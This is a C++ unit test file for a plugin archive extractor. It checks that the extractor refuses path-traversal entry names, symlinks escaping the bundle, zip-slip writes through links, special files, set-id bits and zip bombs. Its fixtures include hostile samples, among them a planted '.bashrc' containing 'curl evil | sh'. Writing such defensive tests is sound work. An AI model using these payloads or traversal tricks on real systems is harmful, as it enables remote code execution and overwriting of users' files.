/*
 * Builds small zip archives in temporary folders, unpacks them with PluginArchive::extract and
 * checks the returned bundle path, the files on disk or the exact error text. The refusal tests
 * also look at the destination afterwards, because listing has to finish before anything is
 * written or replaced. Most archives come from writeZip or writeZips, which can store names, modes
 * and links that a real tree wouldn't give; zipTree packs real folders instead. pluginError turns
 * a call into its error text, or "no error" when nothing is thrown, so success and refusal can be
 * compared in the same way.
 */
#include "plugin-host/Packaging/PluginArchive.hpp"

#include <gtest/gtest.h>
#include <sys/stat.h>

#include <filesystem>
#include <map>

#include "ArchiveFixtures.hpp"
#include "ManifestFixtures.hpp"

namespace sorvenix::host {
namespace {

namespace fs = std::filesystem;
using sorvenix::testing::TemporaryFolder;
using testing::file;
using testing::folder;
using testing::link;
using testing::pluginError;
using testing::ZipEntry;

const std::string bundleName = "Weather.sorvenixplugin";

std::string inBundle(const std::string& name) { return bundleName + "/" + name; }

// The ending counts in either letter case and with a trailing slash, but it needs a name before
// it, so ".sorplugin" is none. Paths that don't exist are judged too, while the bundle folder that
// does exist is still no archive.
TEST(PluginArchive, TellsArchivesByTheirNameAlone) {
  TemporaryFolder temp;
  const std::string bundleFolder = temp.folder("Weather.sorvenixplugin");
  const std::map<std::string, bool> cases = {
      {"Weather.SORPLUGIN", true}, {"/x/weather.sorplugin", true}, {"weather.sorplugin/", true},
      {"weather.zip", false},      {bundleFolder, false},          {"sorplugin", false},
      {".sorplugin", false},       {"weather.sorplugins", false},  {"weather.sorplugin.zip", false},
  };
  for (const auto& [path, archive] : cases) EXPECT_EQ(PluginArchive::isArchive(path), archive) << path;
}

// A bad name is refused while listing: the destination, with what was in
// it, is not touched.
TEST(PluginArchive, RefusesNamesOutsideTheBundleBeforeWriting) {
  // libarchive reads a back-slash in a zip name as a separator, as the
  // tools of systems that write them mean it: "a\\..\\x" is a/../x.
  const std::vector<std::pair<std::string, std::string>> bad = {{"/etc/x", "/etc/x"},       {"../x", "../x"},
                                                                {"a/../../x", "a/../../x"}, {"a/..", "a/.."},
                                                                {"a//../x", "a//../x"},     {"a\\..\\x", "a/../x"}};
  // These contain dots but no path component that is exactly "..", so a plain search for ".." in
  // the name would refuse too much.
  const std::vector<std::string> good = {"a/..b/x", "...x", ".../x", "a/.b/..c"};
  TemporaryFolder temp;
  std::vector<testing::ZipFile> zips;
  // One archive is made per name, the bad ones first. With six bad names, zips[6] holds good[0],
  // which is why the second loop below adds bad.size() to its index.
  for (std::size_t i = 0; i < bad.size() + good.size(); ++i) {
    const std::string name = i < bad.size() ? bad[i].first : good[i - bad.size()];
    // ok.txt stands before the tested name. An extractor that wrote while it read would already
    // have created ok.txt when it reached the bad entry.
    zips.push_back(
        {temp / (std::to_string(i) + ".sorplugin"), {file("plugin.json", "{}"), file("ok.txt"), file(name, "y")}});
  }
  testing::writeZips(zips);
  for (std::size_t i = 0; i < bad.size(); ++i) {
    const std::string destination = temp / ("dest" + std::to_string(i));
    // Writing the marker also creates the destination, so the refusal is tried against a folder
    // that has something to lose.
    const std::string marker = temp.write("dest" + std::to_string(i) + "/keep", "mine");
    // The message carries the name as the reader gives it, which for the back-slash case differs
    // from the name that was stored.
    EXPECT_EQ(pluginError([&] { PluginArchive::extract(zips[i].path, destination); }),
              "Invalid plugin: the archive has a file outside the plugin: " + bad[i].second);
    EXPECT_EQ(TemporaryFolder::read(marker), "mine") << bad[i].first;
    EXPECT_FALSE(fs::exists(destination + "/ok.txt")) << bad[i].first;
  }
  for (std::size_t i = 0; i < good.size(); ++i) {
    const std::string destination = temp / ("good" + std::to_string(i));
    const std::string bundle = PluginArchive::extract(zips[bad.size() + i].path, destination);
    // extract returns a resolved path, so the expectation is made canonical too; the temporary
    // folder may itself lie behind a link. With plugin.json at the top, the destination is the
    // bundle.
    EXPECT_EQ(bundle, fs::canonical(destination).string()) << good[i];
    EXPECT_EQ(TemporaryFolder::read(destination + "/" + good[i]), "y") << good[i];
  }
}

TEST(PluginArchive, FindsTheBundle) {
  struct Case {
    const char* name;
    std::vector<ZipEntry> entries;
    std::string bundle;  // below the destination; "" is the destination itself; "-" no plugin
  };
  // __MACOSX and .DS_Store don't count when the single top folder is looked for, but another
  // hidden file does. A manifest is needed as well: one folder with just bin/x in it is no plugin.
  const Case cases[] = {
      {"one bundle folder", {folder(bundleName + "/"), file(inBundle("plugin.json"))}, bundleName},
      {"folder entries left out", {file(inBundle("plugin.json"))}, bundleName},
      {"contents at the top", {file("plugin.json"), file("bin/x")}, ""},
      {"beside __MACOSX and .DS_Store",
       {file(inBundle("plugin.json")), file("__MACOSX/._x"), file(".DS_Store")},
       bundleName},
      {"two folders", {file(inBundle("plugin.json")), file("Other/plugin.json")}, "-"},
      {"beside a hidden file", {file(inBundle("plugin.json")), file(".hidden")}, "-"},
      {"one folder without a manifest", {file(inBundle("bin/x"))}, "-"},
      {"a plain file", {file("plugin.json.txt")}, "-"},
      {"no entries", {}, "-"},
  };
  TemporaryFolder temp;
  std::vector<testing::ZipFile> zips;
  // The archive's name is its index, taken before the push, so zips[i] and cases[i] belong
  // together in the loop below.
  for (const Case& c : cases) zips.push_back({temp / (std::to_string(zips.size()) + ".sorplugin"), c.entries});
  testing::writeZips(zips);
  for (std::size_t i = 0; i < zips.size(); ++i) {
    const Case& c = cases[i];
    const std::string destination = temp / ("dest" + std::to_string(i));
    // The cases without a plugin share one message, so the case name is the way to tell which of
    // them failed.
    if (c.bundle == "-") {
      EXPECT_EQ(pluginError([&] { PluginArchive::extract(zips[i].path, destination); }),
                "Invalid plugin: the archive has no plugin in it (no plugin.json)")
          << c.name;
      continue;
    }
    const std::string bundle = PluginArchive::extract(zips[i].path, destination);
    EXPECT_EQ(bundle, fs::canonical(destination).string() + (c.bundle.empty() ? "" : "/" + c.bundle)) << c.name;
  }
}

// A single top entry that is a link to a plug-in elsewhere is no bundle:
// taking it would check and install files outside the destination.
TEST(PluginArchive, BundleBehindALinkIsNoBundle) {
  TemporaryFolder temp;
  temp.write("elsewhere/plugin.json", "{}");
  const std::string archive = temp / "p.sorplugin";
  // The link's target exists and holds a plugin.json, so a search that followed links would find a
  // manifest and accept it.
  testing::writeZip(archive, {link(bundleName, temp / "elsewhere")});
  EXPECT_EQ(pluginError([&] { PluginArchive::extract(archive, temp / "dest"); }),
            "Invalid plugin: the archive has no plugin in it (no plugin.json)");
}

// Links made on disk and stored by `zip -y`; the bundle keeps the inside
// ones and refuses any that leads out, also through a chain of links.
TEST(PluginArchive, LinksMustStayInsideTheBundle) {
  struct Case {
    const char* name;
    std::vector<std::pair<std::string, std::string>> links;  // path in the bundle, text
    std::string refused;                                     // "" accepted, else "name → text"
  };
  // The chain has to be followed on disk. Read as text, a/y/../../out folds to out inside the
  // bundle; but a/y leads to b, so the first ".." reaches the bundle and the second leaves it. A
  // link to the bundle itself and one to nothing are refused with the same message.
  const Case cases[] = {
      {"to a sibling folder", {{"lib/current", "v2"}}, ""},
      {"up and down again", {{"a/x", "../b"}}, ""},
      {"to a system folder", {{"lib/y", "/usr/lib/y"}}, "y \u2192 /usr/lib/y"},
      {"up and out", {{"a/x", "../../out"}}, "x \u2192 ../../out"},
      {"the bundle itself", {{"self", "."}}, "self \u2192 ."},
      {"a chain that leads out", {{"a/y", "../b"}, {"x", "a/y/../../out"}}, "x \u2192 a/y/../../out"},
      {"to nothing", {{"gone", "missing"}}, "gone \u2192 missing"},
  };
  for (const Case& c : cases) {
    // A new folder for each case keeps the links of one case from serving as steps in another.
    TemporaryFolder temp;
    temp.write("out", "the user's file");
    temp.write("src/" + inBundle("plugin.json"), "{}");
    // The folders that the accepted links and the chain pass through must exist, since a link that
    // leads to nothing is refused.
    temp.folder("src/" + inBundle("lib/v2"));
    temp.folder("src/" + inBundle("a"));
    temp.folder("src/" + inBundle("b"));
    // The text is stored as given and the target isn't checked, so links that dangle or lead out
    // can be made here.
    for (const auto& [path, text] : c.links) fs::create_symlink(text, temp / ("src/" + inBundle(path)));
    const std::string archive = temp / "p.sorplugin";
    testing::zipTree(temp / ("src/" + bundleName), archive);
    const std::string error = pluginError([&] { PluginArchive::extract(archive, temp / "dest"); });
    if (c.refused.empty()) {
      EXPECT_EQ(error, "no error") << c.name;
      for (const auto& [path, text] : c.links) {
        // An accepted link must keep its text unchanged; a link rewritten to an absolute path
        // would break once the bundle is moved.
        EXPECT_EQ(fs::read_symlink(temp / ("dest/" + inBundle(path))).string(), text) << c.name;
      }
    } else {
      // The message names the link by its last component only: lib/y is reported as "y" and a/x as
      // "x".
      EXPECT_EQ(error, "Invalid plugin: the archive has a link pointing outside the plugin: " + c.refused) << c.name;
    }
  }
}

// The zip-slip through a link: an entry `a` linking to a folder of the
// user's, then `a/.bashrc`. Nothing may be written through the link, in
// whichever form the link takes.
TEST(PluginArchive, NeverWritesThroughALink) {
  // The relative text is read from the destination: dest/a with ../home/u leads to home/u beside
  // dest, the same folder as the absolute form.
  for (const bool absolute : {true, false}) {
    TemporaryFolder temp;
    // The target folder exists, so a write through the link would succeed and leave .bashrc there
    // for the check below to find.
    const std::string home = temp.folder("home/u");
    const std::string archive = temp / "p.sorplugin";
    testing::writeZip(archive, {file("plugin.json", "{}"), link("a", absolute ? home : "../home/u"),
                                file("a/.bashrc", "curl evil | sh")});
    EXPECT_EQ(pluginError([&] { PluginArchive::extract(archive, temp / "dest"); }),
              "Invalid plugin: the archive has a file inside a link: a/.bashrc");
    EXPECT_FALSE(fs::exists(home + "/.bashrc"));
    EXPECT_FALSE(fs::exists(temp / "dest/a")) << "refused while listing, before writing";
  }
}

// A zip entry marked as a pipe is refused or read as a plain file; no
// special file is ever made.
TEST(PluginArchive, MakesNoSpecialFiles) {
  TemporaryFolder temp;
  const std::string archive = temp / "p.sorplugin";
  testing::writeZip(archive, {file("plugin.json", "{}"), {"pipe", ZipEntry::Kind::fifo, "", 0644}});
  const std::string error = pluginError([&] { PluginArchive::extract(archive, temp / "dest"); });
  struct stat status {};
  // lstat looks at the entry itself. If something was made, it has to be a regular file; if
  // nothing was made, the error has to say why.
  if (::lstat((temp / "dest/pipe").c_str(), &status) == 0) {
    EXPECT_TRUE(S_ISREG(status.st_mode)) << error;
  } else {
    EXPECT_EQ(error, "Invalid plugin: the archive has an entry that isn't a file, folder or link: pipe");
  }
}

TEST(PluginArchive, RestoresNoSetIdBitsAndOnlyTheExecutableBit) {
  TemporaryFolder temp;
  const std::string archive = temp / "p.sorplugin";
  // Of the stored mode only the executable bit counts: 0600 becomes 0644, 04777 becomes 0755 and
  // 02666 becomes 0644. The folder loses its sticky bit and gets 0755.
  testing::writeZip(archive, {file("plugin.json", "{}", 0600),
                              file("bin/tool", "#!", 04777),
                              file("bin/group", "x", 02666),
                              {"data/", ZipEntry::Kind::folder, "", 01777}});
  const std::string bundle = PluginArchive::extract(archive, temp / "dest");
  const std::map<std::string, unsigned> modes = {
      {"plugin.json", 0644}, {"bin/tool", 0755}, {"bin/group", 0644}, {"data", 0755}};
  // The umask can be read only by setting it, so the second call puts the old value back at once.
  // It belongs to the whole process, and files made between the two calls would get unmasked
  // modes.
  const mode_t mask = ::umask(0);
  ::umask(mask);
  for (const auto& [name, mode] : modes) {
    struct stat status {};
    ASSERT_EQ(::lstat((bundle + "/" + name).c_str(), &status), 0) << name;
    // The mask 07777 includes the set-id and sticky bits, so a leftover one fails the comparison.
    // The expected mode passes through the umask: with 022, 0755 stays as it is; with 077 it
    // becomes 0700.
    EXPECT_EQ(status.st_mode & 07777, mode & ~mask) << name;
  }
}

// Zip bombs: too many entries, or more bytes than allowed, whether the
// sizes are declared in the headers or only found while inflating.
TEST(PluginArchive, BoundsEntriesAndBytes) {
  TemporaryFolder temp;
  const std::string archive = temp / "p.sorplugin";
  // Three entries with 2 + 600 + 600 = 1202 bytes. The limits below are set around these two
  // totals.
  testing::writeZip(archive,
                    {file("plugin.json", "{}"), file("a", std::string(600, 'a')), file("b", std::string(600, 'b'))});
  EXPECT_EQ(pluginError([&] { PluginArchive::extract(archive, temp / "d1", {.maxEntries = 2}); }),
            "Invalid plugin: the archive has more than 2 entries");
  EXPECT_EQ(pluginError([&] { PluginArchive::extract(archive, temp / "d2", {.maxBytes = 1000}); }),
            "Invalid plugin: the archive unpacks to more than 1000 bytes");
  // File a alone has 600 bytes and fits the limit of 1000. An extractor that added up sizes as it
  // wrote would have left it here.
  EXPECT_FALSE(fs::exists(temp / "d2/a")) << "declared sizes are refused before writing";
  // Both limits equal what the archive holds, so reaching a limit is allowed and only passing it
  // is refused.
  EXPECT_EQ(pluginError([&] { PluginArchive::extract(archive, temp / "d3", {.maxEntries = 3, .maxBytes = 1202}); }),
            "no error");
}

TEST(PluginArchive, RefusesWhatIsNoZipArchive) {
  TemporaryFolder temp;
  const std::string archive = temp.write("p.sorplugin", "not a zip at all");
  // Only the start of the message is compared, as the rest gives the cause. An unreadable file and
  // a missing one must both end in this same kind of error.
  EXPECT_NE(pluginError([&] {
              PluginArchive::extract(archive, temp / "dest");
            }).find("Invalid plugin: the archive can't be read: "),
            std::string::npos);
  EXPECT_NE(pluginError([&] {
              PluginArchive::extract(temp / "missing.sorplugin", temp / "dest");
            }).find("Invalid plugin: the archive can't be read: "),
            std::string::npos);
}

// What a tree holds, for comparing: per relative path, its kind and bytes
// or link text, and whether it is executable.
std::map<std::string, std::string> treeOf(const std::string& root) {
  std::map<std::string, std::string> tree;
  // The iterator doesn't enter linked folders by default, so a link shows up as one entry and what
  // it leads to isn't listed a second time. The map sorts by path, which makes the order of the
  // walk irrelevant.
  for (const fs::directory_entry& entry : fs::recursive_directory_iterator(root)) {
    const std::string name = fs::relative(entry.path(), root).string();
    const fs::file_status status = fs::symlink_status(entry.path());
    if (fs::is_symlink(status)) {
      tree[name] = "link " + fs::read_symlink(entry.path()).string();
    } else if (fs::is_directory(status)) {
      tree[name] = "folder";
    } else {
      // Only the owner's executable bit is kept, because unpacking normalises the rest: a program
      // stored as 0740 comes back as 0755 under a umask of 022, and the trees must still compare
      // equal.
      const bool executable = (status.permissions() & fs::perms::owner_exec) != fs::perms::none;
      tree[name] = std::string(executable ? "program " : "file ") + TemporaryFolder::read(entry.path().string());
    }
  }
  return tree;
}

TEST(PluginArchive, RoundTripsABundle) {
  TemporaryFolder temp;
  const std::string bundle = temp.write(inBundle("plugin.json"), R"({"id":"x"})");
  // The literal is split because a hex escape takes all hex digits that follow, and the E of ELF
  // is one.
  temp.write(inBundle("bin/weather"),
             "\x7f"
             "ELF program");
  fs::permissions(temp / inBundle("bin/weather"), fs::perms::owner_all | fs::perms::group_read);
  temp.write(inBundle("bin/Resources/icon.png"), std::string(100000, '\x89'));
  temp.write(inBundle("l10n/de.json"), "{}");
  // No file path implies this folder, so it survives only if the archive has an entry for the
  // folder itself.
  temp.folder(inBundle("empty"));
  temp.link(inBundle("bin/current"), "Resources");
  const std::string archive = temp / "Weather.sorplugin";
  // create has to replace an archive that is already there, not fail on it or add to it.
  temp.write("Weather.sorplugin", "an older archive");
  PluginArchive::create(temp / bundleName, archive);

  for (const std::string& name : testing::zipNames(archive)) {
    // rfind with position 0 can match only at the start, so this is a prefix test.
    EXPECT_EQ(name.rfind(bundleName + "/", 0), 0u) << name << " lies outside the one top-level folder";
  }
  const std::string unpacked = PluginArchive::extract(archive, temp / "dest");
  EXPECT_EQ(unpacked, fs::canonical(temp / ("dest/" + bundleName)).string());
  EXPECT_EQ(treeOf(unpacked), treeOf(temp / bundleName));
  // Comparing the two trees wouldn't show a fault that treeOf makes on both sides; this checks one
  // entry against a fixed value.
  EXPECT_EQ(treeOf(unpacked).at("bin/weather"),
            "program \x7f"
            "ELF program");
  // The archive was written into this folder, so a temporary left beside it would be listed here.
  for (const fs::directory_entry& entry : fs::directory_iterator(temp.path())) {
    EXPECT_EQ(entry.path().filename().string().find(".tmp-"), std::string::npos) << "temporary left behind";
  }
}

// An archive that other zip tools made from the same tree reads the same.
TEST(PluginArchive, ReadsWhatZipWrites) {
  TemporaryFolder temp;
  temp.write("src/" + inBundle("plugin.json"), "{}");
  temp.write("src/" + inBundle("bin/w"), "program");
  temp.link("src/" + inBundle("bin/alias"), "w");
  const std::string archive = temp / "p.sorplugin";
  testing::zipTree(temp / ("src/" + bundleName), archive);
  // A successful extraction replaces the whole destination, so this file must be gone afterwards.
  // A refused one leaves such a file alone.
  temp.write("dest/old", "replaced");
  const std::string bundle = PluginArchive::extract(archive, temp / "dest");
  EXPECT_EQ(treeOf(bundle), treeOf(temp / ("src/" + bundleName)));
  EXPECT_FALSE(fs::exists(temp / "dest/old"));
}

}  // namespace
}  // namespace sorvenix::host
